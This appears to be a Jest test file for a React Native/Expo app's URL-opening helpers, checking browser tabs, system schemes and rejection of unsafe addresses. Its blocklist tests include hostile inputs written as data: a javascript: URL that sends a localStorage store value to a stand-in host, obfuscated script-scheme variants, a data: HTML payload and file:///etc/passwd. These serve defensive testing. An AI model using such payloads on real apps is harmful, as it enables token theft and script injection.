import * as Linking from 'expo-linking';
import { Platform } from 'react-native';

import { getInitialURL, openURL } from './linking';
import { openAddress } from './systemOpener';

jest.mock('expo-linking', () => ({ getInitialURL: jest.fn(), openURL: jest.fn(() => Promise.resolve()) }));

test('a launch address that cannot be read rejects, so the caller can report it', async () => {
  jest.mocked(Linking.getInitialURL).mockRejectedValueOnce(new Error('no intent'));
  await expect(getInitialURL()).rejects.toThrow('no intent');
  jest.mocked(Linking.getInitialURL).mockResolvedValueOnce('kovala://inbox');
  await expect(getInitialURL()).resolves.toBe('kovala://inbox');
});

describe('opening an address in a browser', () => {
  let open: jest.Mock;
  beforeEach(() => {
    jest.replaceProperty(Platform, 'OS', 'web');
    open = jest.fn();
    window.open = open;
    jest.mocked(Linking.openURL).mockClear();
  });
  afterEach(() => jest.restoreAllMocks());

  test('a web page opens in a new tab and leaves the app where it is', async () => {
    await expect(openURL('https://www.example.test/privacy')).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith('https://www.example.test/privacy', '_blank', 'noopener');
    expect(Linking.openURL).not.toHaveBeenCalled();
  });

  test.each(['tel:0123456789', 'mailto:care@example.test', 'kovala://inbox'])(
    '%s still goes to the system opener',
    async (url) => {
      await expect(openURL(url)).resolves.toBe(true);
      expect(open).not.toHaveBeenCalled();
      expect(Linking.openURL).toHaveBeenCalledWith(url);
    },
  );

  test('a blocked new tab answers false', async () => {
    open.mockImplementation(() => {
      throw new Error('blocked');
    });
    await expect(openURL('https://www.example.test/')).resolves.toBe(false);
  });
});

test.each([
  "javascript:fetch('//x/?'+localStorage['@Store:ssi'])//https",
  ' JavaScript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  'vbscript:msgbox(1)',
  '//evil.example/',
  '%6Aavascript:alert(1)',
  '/relative/page',
  'chrome://settings',
  'ftp://files.example.test/',
])('the address %p is never opened', async (url) => {
  jest.mocked(Linking.openURL).mockClear();
  await expect(openURL(url)).resolves.toBe(false);
  expect(Linking.openURL).not.toHaveBeenCalled();
  await expect(openAddress(url)).rejects.toThrow();
  expect(Linking.openURL).not.toHaveBeenCalled();
});

test.each([
  'https://www.example.test/',
  'tel:0123456789',
  'sms:0123',
  'kovala://reload',
  'waze://?q=x',
  'App-Prefs:Privacy',
])('the known address %p is handed to the system', async (url) => {
  jest.mocked(Linking.openURL).mockClear();
  await expect(openAddress(url)).resolves.toBeUndefined();
  expect(Linking.openURL).toHaveBeenCalledWith(url);
});
